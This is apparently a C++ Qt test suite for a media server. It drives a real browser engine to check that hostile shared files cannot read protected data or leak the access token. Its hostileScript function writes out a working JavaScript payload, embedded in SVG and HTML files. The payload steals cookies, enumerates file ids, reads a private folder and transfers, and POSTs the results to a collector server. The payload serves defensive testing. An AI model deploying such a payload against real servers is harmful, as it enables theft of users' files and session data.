#include "media/kmediaserver.h"
#include "network/knetwork.h"
#include "shares/ksharedfolderme.h"
#include "shares/kshareditem.h"
#include "shares/kusershare.h"
#include "spin.h"
#include "testapp.h"
#include "testmainservices.h"
#include "testprompts.h"
#include "users/kuserme.h"
#include "usersfixture.h"
#include "widgets/webengineasan.h"

#include <QApplication>
#include <QDir>
#include <QDomDocument>
#include <QFile>
#include <QFileInfo>
#include <QJsonArray>
#include <QJsonDocument>
#include <QJsonObject>
#include <QSignalSpy>
#include <QTcpServer>
#include <QTcpSocket>
#include <QRegularExpression>
#include <QTemporaryDir>
#include <QWebEngineDownloadRequest>
#include <QWebEnginePage>
#include <QWebEngineProfile>
#include <QWebEngineUrlRequestInterceptor>
#include <QWebEngineView>
#include <QtTest>

#include <memory>
#include <optional>

namespace {

const QString kMe =
    QStringLiteral("<me><id>1</id><name>Alice</name><address><publicip>203.0.113.5</publicip>"
                   "<privateip>192.168.1.10</privateip><port>3728</port><key>alice-key</key></address></me>");
const QByteArray kSecret("the content of a protected file");

// Every address the browser asks for, whoever asks.
class RequestLog : public QWebEngineUrlRequestInterceptor
{
public:
    void interceptRequest(QWebEngineUrlRequestInfo &info) override
    {
        urls << info.requestUrl() << info.firstPartyUrl() << info.initiator();
    }
    QList<QUrl> urls;
};

// A server elsewhere that a hostile script would send what it found to: it keeps every
// byte that reaches it. It answers each request once the request is whole, as a real one
// would: a browser opens at most six connections to one server, and requests left
// unanswered would hold the script's later sends back for good.
class Collector : public QTcpServer
{
public:
    Collector()
    {
        connect(this, &QTcpServer::newConnection, this, [this] {
            while (QTcpSocket *socket = nextPendingConnection()) {
                socket->setParent(this);
                connect(socket, &QTcpSocket::readyRead, this, [this, socket] {
                    const QByteArray bytes = socket->readAll();
                    received += bytes;
                    QByteArray &request = mRequests[socket];
                    request += bytes;
                    if (!isWhole(request))
                        return;
                    const bool landing = request.startsWith("GET /landing ");
                    mRequests.remove(socket);
                    if (page.isEmpty() || !landing)
                        socket->write("HTTP/1.1 204 No Content\r\nConnection: close\r\n\r\n");
                    else
                        socket->write("HTTP/1.1 200 OK\r\nContent-Type: text/html\r\nConnection: close\r\n"
                                      "Content-Length: "
                                      + QByteArray::number(page.size()) + "\r\n\r\n" + page);
                    socket->disconnectFromHost();
                });
                ++callers;
            }
        });
    }
    QByteArray received;
    int callers = 0;
    // Served at "/landing" when set.
    QByteArray page;

private:
    // The head has ended and the body its length announces has come.
    static bool isWhole(const QByteArray &request)
    {
        const qsizetype end = request.indexOf("\r\n\r\n");
        if (end < 0)
            return false;
        qsizetype length = 0;
        for (const QByteArray &line : request.left(end).split('\n')) {
            const QByteArray field = line.trimmed();
            if (field.toLower().startsWith("content-length:"))
                length = field.mid(15).trimmed().toLongLong();
        }
        return request.size() - (end + 4) >= length;
    }
    QHash<QTcpSocket *, QByteArray> mRequests;
};

// The script of a hostile file: it reports that it runs, its own address and the cookies
// it sees, then reads my files by id, a protected folder's listing and my transfers, and
// sends on whatever it got.
QByteArray hostileScript(quint16 collector, const QList<qint32> &ids)
{
    QByteArray list;
    for (qint32 id : ids)
        list += QByteArray::number(id) + ',';
    return "(function () {\n"
           "var out = 'http://127.0.0.1:"
        + QByteArray::number(collector)
        + "/';\n"
          "function send(what, text) {\n"
          "  try { fetch(out + what, {method: 'POST', mode: 'no-cors', body: String(text)}); } catch (e) {}\n"
          "}\n"
          "send('alive', '1');\n"
          "send('location', location.href);\n"
          "send('cookie', document.cookie);\n"
          "["
        + list
        + "].forEach(function (id) {\n"
          "  ['playobject', 'downloadobject'].forEach(function (route) {\n"
          "    fetch(route + '/' + id).then(function (r) { return r.text(); })\n"
          "      .then(function (t) { send(route + id, t); }, function (e) { send('failed' + id, e); });\n"
          "  });\n"
          "});\n"
          "['browsedirectory/Alice/Private', 'browsesmalltraffic', 'browsetraffic'].forEach(function (u) {\n"
          "  fetch(u).then(function (r) { return r.text(); }).then(function (t) { send('listing', t); });\n"
          "});\n"
          "})();\n";
}

} // namespace

// A real browser engine against the media server on loopback: a hostile file in a folder
// available from HTTP, opened as the start page offers it, reads nothing else of mine and
// learns nothing of the token.
class tst_KMediaServerBrowser : public QObject
{
    Q_OBJECT

private slots:
    void initTestCase();
    void init();
    void cleanup();
    void hostileFilesFromTheStartPage();
    void listingDatesInTheProgramsForm();
    void nothingReachesAnotherPort();

private:
    KSharedFolderMe *shareMine(const QString &name, bool http);
    bool write(const QString &relative, const QByteArray &bytes);
    qint32 idOf(const QString &relative) const;
    QVariant run(const QString &script);
    // Waits for a script's answer that is not empty, asking again until ms pass.
    QVariant waitFor(const QString &script, int ms = TestWait::ceiling());
    // The addresses the browser asked for or showed that hold the token.
    QStringList addressesWithToken() const;
    // The browser opens the plain address and pairs, the test answering the window's
    // question once the page shows the same code; true once it is in the private area.
    bool pair();

    std::unique_ptr<QTemporaryDir> mData;
    std::unique_ptr<QTemporaryDir> mTree;
    std::unique_ptr<UsersFixture> mFix;
    std::unique_ptr<TestMainServices> mServices;
    std::unique_ptr<QTcpServer> mListener;
    KMediaServer *mMedia = nullptr;
    std::unique_ptr<QWebEngineProfile> mProfile;
    std::unique_ptr<QWebEngineView> mView;
    RequestLog mLog;
    TestPrompts mPrompts;
    QList<QUrl> mShown;
    QList<QUrl> mDownloaded;
};

void tst_KMediaServerBrowser::initTestCase()
{
    TestApp::useProgramSettings();
}

void tst_KMediaServerBrowser::init()
{
    mData = std::make_unique<QTemporaryDir>();
    mTree = std::make_unique<QTemporaryDir>();
    QVERIFY(mData->isValid() && mTree->isValid());
    mFix = std::make_unique<UsersFixture>(kMe, QString(), QStringLiteral("the-session"));
    mServices = std::make_unique<TestMainServices>(mFix->network());
    mServices->dataDir = mData->path();

    mListener = std::make_unique<QTcpServer>();
    QVERIFY(mListener->listen(QHostAddress::LocalHost, 0));
    mMedia = new KMediaServer(mFix->network(), mListener.get());
    mMedia->setPort(mListener->serverPort());
    connect(mListener.get(), &QTcpServer::newConnection, this, [this] {
        while (QTcpSocket *socket = mListener->nextPendingConnection())
            mMedia->createClient(socket);
    });

    mProfile = std::make_unique<QWebEngineProfile>();
    mProfile->setUrlRequestInterceptor(&mLog);
    connect(mProfile.get(), &QWebEngineProfile::downloadRequested, this, [this](QWebEngineDownloadRequest *download) {
        mDownloaded << download->url();
        download->cancel();
    });
    mView = std::make_unique<QWebEngineView>();
    mView->setPage(new QWebEnginePage(mProfile.get(), mView.get()));
    connect(mView->page(), &QWebEnginePage::urlChanged, this, [this](const QUrl &url) { mShown << url; });
    mView->resize(800, 600);
    mView->show();
}

void tst_KMediaServerBrowser::cleanup()
{
    mView.reset();
    mProfile.reset();
    mLog.urls.clear();
    mShown.clear();
    mDownloaded.clear();
    delete mMedia;
    mMedia = nullptr;
    mListener.reset();
    mServices.reset();
    mFix.reset();
    QCoreApplication::sendPostedEvents(nullptr, QEvent::DeferredDelete);
    mTree.reset();
    mData.reset();
}

bool tst_KMediaServerBrowser::write(const QString &relative, const QByteArray &bytes)
{
    const QString path = mTree->filePath(relative);
    QDir().mkpath(QFileInfo(path).path());
    QFile file(path);
    return file.open(QIODevice::WriteOnly) && file.write(bytes) == bytes.size();
}

KSharedFolderMe *tst_KMediaServerBrowser::shareMine(const QString &name, bool http)
{
    const QString source = mTree->filePath(name);
    QDomDocument doc;
    doc.setContent(QStringLiteral("<sharedfolder><name>%1</name><source>%2</source><access>1</access>"
                                  "<forallgroups>1</forallgroups><availablefromhttp>%3</availablefromhttp>"
                                  "</sharedfolder>")
                       .arg(name.toHtmlEscaped(), source.toHtmlEscaped())
                       .arg(http ? 1 : 0));
    auto *folder = new KSharedFolderMe(doc.documentElement());
    QSignalSpy read(folder, &KSharedFolderMe::readFinished);
    if (!read.wait(TestWait::ceiling())) {
        delete folder;
        return nullptr;
    }
    mFix->network()->me()->share()->addChild(folder);
    return folder;
}

qint32 tst_KMediaServerBrowser::idOf(const QString &relative) const
{
    const KSharedItem *item = KSharedItem::findByPath(QStringLiteral("\\\\Alice\\") + relative);
    return item ? item->id() : -1;
}

// The start page's script writes a listing's dates in the form the program gives it
// (KTranslator::dateTimeFormat), as the program's own pages write them.
void tst_KMediaServerBrowser::listingDatesInTheProgramsForm()
{
    QFile script(QStringLiteral(":/media/startpage.js"));
    QVERIFY(script.open(QIODevice::ReadOnly));
    const QLocale english(QLocale::English, QLocale::UnitedStates);
    QSignalSpy loaded(mView->page(), &QWebEnginePage::loadFinished);
    mView->setHtml(QStringLiteral("<html><head><script>var tlWords = {am: \"%1\", pm: \"%2\"};\n")
                       .arg(english.amText(), english.pmText())
                   + QString::fromUtf8(script.readAll()) + QStringLiteral("</script></head><body></body></html>"));
    QVERIFY(loaded.wait(TestWait::ceiling()));
    QVERIFY(loaded.first().first().toBool());
    const QString forms[] = {QStringLiteral("M/d/yyyy h:mm AP"), QStringLiteral("dd/MM/yyyy HH:mm"),
                             QStringLiteral("yyyy-MM-dd hh:mm ap"), QStringLiteral("d.M.yy H:mm"),
                             QStringLiteral("'le' d MM yyyy 'à' HH:mm")};
    const QDateTime times[] = {QDateTime(QDate(2026, 12, 18), QTime(8, 6)), QDateTime(QDate(2026, 3, 5), QTime(14, 7)),
                               QDateTime(QDate(2026, 1, 1), QTime(0, 0)), QDateTime(QDate(2026, 6, 30), QTime(12, 30))};
    for (const QString &form : forms) {
        for (const QDateTime &when : times) {
            const QString listed = when.toString(QStringLiteral("yyyy-MM-dd-hh-mm"));
            const QString shown =
                run(QStringLiteral("tlWords.dateForm = %1; tlDate(\"%2\")")
                        .arg(QString::fromUtf8(QJsonDocument(QJsonArray{form}).toJson(QJsonDocument::Compact))
                                 .mid(1)
                                 .chopped(1),
                             listed))
                    .toString();
            QCOMPARE(shown, english.toString(when, form));
        }
    }
    QCOMPARE(run(QStringLiteral("tlDate(\"0\")")).toString(), QString());
}

QVariant tst_KMediaServerBrowser::run(const QString &script)
{
    // Shared with the callback: a late answer must not write into a returned frame.
    auto answer = std::make_shared<std::optional<QVariant>>();
    mView->page()->runJavaScript(script, [answer](const QVariant &value) { *answer = value; });
    TestWait::spin([&answer] { return answer->has_value(); }, TestWait::ceiling());
    return answer->value_or(QVariant());
}

QVariant tst_KMediaServerBrowser::waitFor(const QString &script, int ms)
{
    QVariant result;
    TestWait::spin(
        [&] {
            result = run(script);
            return !result.toString().isEmpty();
        },
        ms, 50);
    return result;
}

QStringList tst_KMediaServerBrowser::addressesWithToken() const
{
    QStringList found;
    const QString token = mMedia->accessToken();
    for (const QList<QUrl> &urls : {mLog.urls, mShown, mDownloaded}) {
        for (const QUrl &url : urls) {
            if (url.toString(QUrl::FullyEncoded).contains(token) || url.toString().contains(token))
                found << url.toString();
        }
    }
    return found;
}

bool tst_KMediaServerBrowser::pair()
{
    QWebEnginePage *page = mView->page();
    QString shown;
    bool askedWithTheShownCode = false;
    mPrompts.onAskPairBrowser = [&](const QString &code, QObject *, std::function<void(bool)> answered) {
        // The window asks while the page shows the code: the user compares the two.
        TestWait::spin(
            [&] {
                shown = run(QStringLiteral("(function(){var c=document.getElementById('tp-code');"
                                           "return c?c.textContent:'';})()"))
                            .toString();
                return !shown.isEmpty();
            },
            TestWait::ceiling(), 50);
        askedWithTheShownCode = shown == code;
        answered(askedWithTheShownCode);
    };
    // The browser is handed the plain address alone.
    const QUrl address = mMedia->privateAreaAddress();
    if (address != QUrl(mMedia->startPageUrl()))
        return false;
    page->load(address);
    // Each wait for what must come ends when it comes: on a loaded machine the engine takes
    // its time, and the ceiling only bounds a wait for what never comes.
    const bool in = TestWait::spin([&] { return page->url() == QUrl(mMedia->privateAreaUrl()); }, TestWait::ceiling());
    mPrompts.onAskPairBrowser = nullptr;
    if (!askedWithTheShownCode)
        qWarning() << "the window asked with a code the page did not show:" << shown;
    return in && askedWithTheShownCode;
}

// The browser paired, then visits a server on another loopback port, as a page elsewhere
// may send it there: that server receives neither the cookie nor the private path, and the
// pictures its page embeds from our plain addresses get nothing of mine.
void tst_KMediaServerBrowser::nothingReachesAnotherPort()
{
    QVERIFY(write(QStringLiteral("Files/notes.txt"), "notes"));
    QVERIFY(shareMine(QStringLiteral("Files"), true));
    QVERIFY(pair());
    QWebEnginePage *page = mView->page();
    QVERIFY(!waitFor(QStringLiteral("document.getElementById('tl-list')?'ok':''")).toString().isEmpty());

    // The other port's page embeds what it could guess of ours, and reports what loaded.
    const QString media = QStringLiteral("http://127.0.0.1:%1").arg(mMedia->port());
    Collector other;
    other.page = "<!DOCTYPE html><html><body><p id='other'>elsewhere</p>"
                 "<img src='"
        + media.toLatin1() + "/'><img src='" + media.toLatin1() + "/browsetraffic'><img src='" + media.toLatin1()
        + "/getavatar/Alice'><iframe src='" + media.toLatin1() + "/'></iframe></body></html>";
    QVERIFY(other.listen(QHostAddress::LocalHost, 0));
    const QString otherUrl = QStringLiteral("http://127.0.0.1:%1/landing").arg(other.serverPort());
    const qint64 logBefore = QFileInfo(mData->filePath(QStringLiteral("server.log"))).size();
    // Followed from a link of the private area, as a click does.
    run(QStringLiteral("(function(){var a=document.createElement('a');a.href='%1';document.body.appendChild(a);"
                       "a.click();})()")
            .arg(otherUrl));
    QVERIFY2(TestWait::spin([&] { return page->url() == QUrl(otherUrl); }, TestWait::ceiling()),
             "the browser did not go to the other port");
    QVERIFY(!waitFor(QStringLiteral("document.getElementById('other')?'ok':''")).toString().isEmpty());
    // The embedded addresses were asked for (the log has them), and answered.
    QVERIFY(TestWait::spin(
        [&] {
            QFile log(mData->filePath(QStringLiteral("server.log")));
            return log.open(QIODevice::ReadOnly) && log.size() > logBefore
                && log.readAll().mid(logBefore).count("127.0.0.1") >= 3;
        },
        TestWait::ceiling()));
    QTest::qWait(300);

    const QByteArray received = other.received;
    QVERIFY(!received.isEmpty());
    const QByteArray privateRandom = mMedia->privatePath().section(u'/', 2, 2).toLatin1();
    QVERIFY2(!received.contains(privateRandom), received.constData());
    QVERIFY2(!received.toLower().contains("cookie:"), received.constData());
    QVERIFY2(!received.contains(mMedia->cookieName().toLatin1()), received.constData());
    // Nor a Referer from a page of ours (the other page's own requests may name it).
    const QByteArray ourReferer = "Referer: " + media.toLatin1();
    QVERIFY2(!received.contains(ourReferer), received.constData());
    // What the other page got of ours: the plain start page (which no frame shows) or a
    // refusal; nothing in the private area was asked for.
    QFile log(mData->filePath(QStringLiteral("server.log")));
    QVERIFY(log.open(QIODevice::ReadOnly));
    const QList<QByteArray> lines = log.readAll().mid(logBefore).split('\n');
    static const QRegularExpression form(QStringLiteral("\"\\S* (\\S+)\" (\\d+) "));
    for (const QByteArray &line : lines) {
        if (line.trimmed().isEmpty())
            continue;
        const QRegularExpressionMatch match = form.match(QString::fromUtf8(line));
        QVERIFY2(match.hasMatch(), line.constData());
        const QString url = match.captured(1).remove(QRegularExpression(QStringLiteral("\\?$")));
        QVERIFY2(!url.startsWith(QLatin1String("/p/")), line.constData());
        QVERIFY2(match.captured(2) == QLatin1String("401") || url == QLatin1String("/"), line.constData());
    }
}

void tst_KMediaServerBrowser::hostileFilesFromTheStartPage()
{
    Collector collector;
    QVERIFY(collector.listen(QHostAddress::LocalHost, 0));

    QVERIFY(write(QStringLiteral("Private/secret.txt"), kSecret));
    QVERIFY(shareMine(QStringLiteral("Private"), false));
    const qint32 secretId = idOf(QStringLiteral("Private\\secret.txt"));
    QVERIFY(secretId > 0);
    // The script knows the protected file's id, and tries those around it.
    QList<qint32> ids{secretId};
    for (qint32 id = 0; id < 16; ++id)
        ids << id;
    const QByteArray script = hostileScript(collector.serverPort(), ids);
    const QByteArray svg = "<?xml version=\"1.0\"?>\n<svg xmlns=\"http://www.w3.org/2000/svg\" width=\"64\" "
                           "height=\"64\"><rect width=\"64\" height=\"64\" fill=\"red\"/><script><![CDATA[\n"
        + script + "]]></script></svg>\n";
    const QByteArray html = "<!DOCTYPE html><html><body><p>Hello</p><script>\n" + script + "</script></body></html>\n";
    QVERIFY(write(QStringLiteral("Files/notes.txt"), "notes"));
    QVERIFY(write(QStringLiteral("Files/evil.svg"), svg));
    QVERIFY(write(QStringLiteral("Files/evil.html"), html));
    QVERIFY(shareMine(QStringLiteral("Files"), true));
    const qint32 svgId = idOf(QStringLiteral("Files\\evil.svg"));
    const qint32 htmlId = idOf(QStringLiteral("Files\\evil.html"));
    QVERIFY(svgId > 0 && htmlId > 0);

    QWebEnginePage *page = mView->page();
    QSignalSpy loaded(page, &QWebEnginePage::loadFinished);

    // Paired, the browser lands on the start page in the private area.
    QVERIFY(pair());
    QCOMPARE(page->url(), QUrl(mMedia->privateAreaUrl()));
    // The start page's script sees no cookie: it is HttpOnly.
    QCOMPARE(run(QStringLiteral("document.cookie")).toString(), QString());

    // My folder available from HTTP, opened as the user would; "Play" as the page builds it.
    QVERIFY(!waitFor(QStringLiteral("(function(){var a=[].filter.call(document.querySelectorAll('#tl-list a'),"
                                    "function(x){return x.textContent=='Files';});"
                                    "if(!a.length)return '';a[0].click();return 'ok';})()"))
                 .toString()
                 .isEmpty());
    const QString linksOf =
        QStringLiteral("(function(){var r=[].filter.call(document.querySelectorAll('#tl-list tr'),"
                       "function(x){return x.cells[1].textContent=='%1';});if(!r.length)return '';"
                       "var out={};[].forEach.call(r[0].querySelectorAll('a'),function(a){out[a.textContent]=a.href;});"
                       "return JSON.stringify(out);})()");
    const QVariantMap svgLinks =
        QJsonDocument::fromJson(waitFor(linksOf.arg(QStringLiteral("evil.svg"))).toString().toUtf8())
            .object()
            .toVariantMap();
    const QVariantMap htmlLinks =
        QJsonDocument::fromJson(waitFor(linksOf.arg(QStringLiteral("evil.html"))).toString().toUtf8())
            .object()
            .toVariantMap();
    const QUrl play(svgLinks.value(QStringLiteral("Play")).toString());
    const QUrl htmlDownload(htmlLinks.value(QStringLiteral("Download")).toString());
    QCOMPARE(play.path(), mMedia->privatePath() + QStringLiteral("playobject/%1").arg(svgId));
    QCOMPARE(htmlDownload.path(), mMedia->privatePath() + QStringLiteral("downloadobject/%1").arg(htmlId));

    // Followed, the SVG is saved, not shown: the start page stays.
    run(QStringLiteral("[].filter.call(document.querySelectorAll('#tl-list a'),function(a){return a.href=='%1';})[0]"
                       ".click()")
            .arg(play.toString()));
    // Spun rather than QTRY: a QTRY that fails waits twice as long again to tell by how
    // much, which at the ceiling outlasts the test's own limit and hides which step failed.
    QVERIFY2(TestWait::spin([&] { return mDownloaded.contains(play); }, TestWait::ceiling()), "the SVG was not saved");
    // The HTML file likewise, from its "Download" link and typed in as an address.
    run(QStringLiteral("location.href='%1'").arg(htmlDownload.toString()));
    QVERIFY2(TestWait::spin([&] { return mDownloaded.contains(htmlDownload); }, TestWait::ceiling()),
             "the HTML file was not saved");
    QCOMPARE(page->url(), QUrl(mMedia->privateAreaUrl()));

    // Put inside a page of this origin, as a picture, a frame and an object: none runs.
    run(QStringLiteral("(function(){var p='%1';"
                       "var i=document.createElement('img');i.src=p;document.body.appendChild(i);"
                       "var f=document.createElement('iframe');f.src=p;document.body.appendChild(f);"
                       "var g=document.createElement('iframe');g.src='%2';document.body.appendChild(g);"
                       "var o=document.createElement('object');o.data=p;o.type='image/svg+xml';"
                       "document.body.appendChild(o);})()")
            .arg(play.path(), htmlDownload.path()));
    QTest::qWait(1500);

    QVERIFY2(collector.received.isEmpty(), collector.received.constData());
    QCOMPARE(collector.callers, 0);
    const QStringList leaked = addressesWithToken();
    QVERIFY2(leaked.isEmpty(), qPrintable(leaked.join(u' ')));

    // The same script, run as a page of this origin, reads the protected file and sends
    // it on: the silence above is the server's doing, not the script's failing.
    page->setHtml(QString::fromUtf8(html), QUrl(mMedia->privateAreaUrl() + QStringLiteral("elsewhere")));
    QVERIFY2(TestWait::spin([&] { return collector.received.contains(kSecret); }, TestWait::ceiling()),
             "the page of this origin did not send the protected file on");
}

int main(int argc, char **argv)
{
    QCoreApplication::setAttribute(Qt::AA_ShareOpenGLContexts);
    QApplication app(argc, argv);
    tst_KMediaServerBrowser test;
    QTEST_SET_MAIN_SOURCE_PATH
    return QTest::qExec(&test, argc, argv);
}

#include "tst_kmediaserverbrowser.moc"
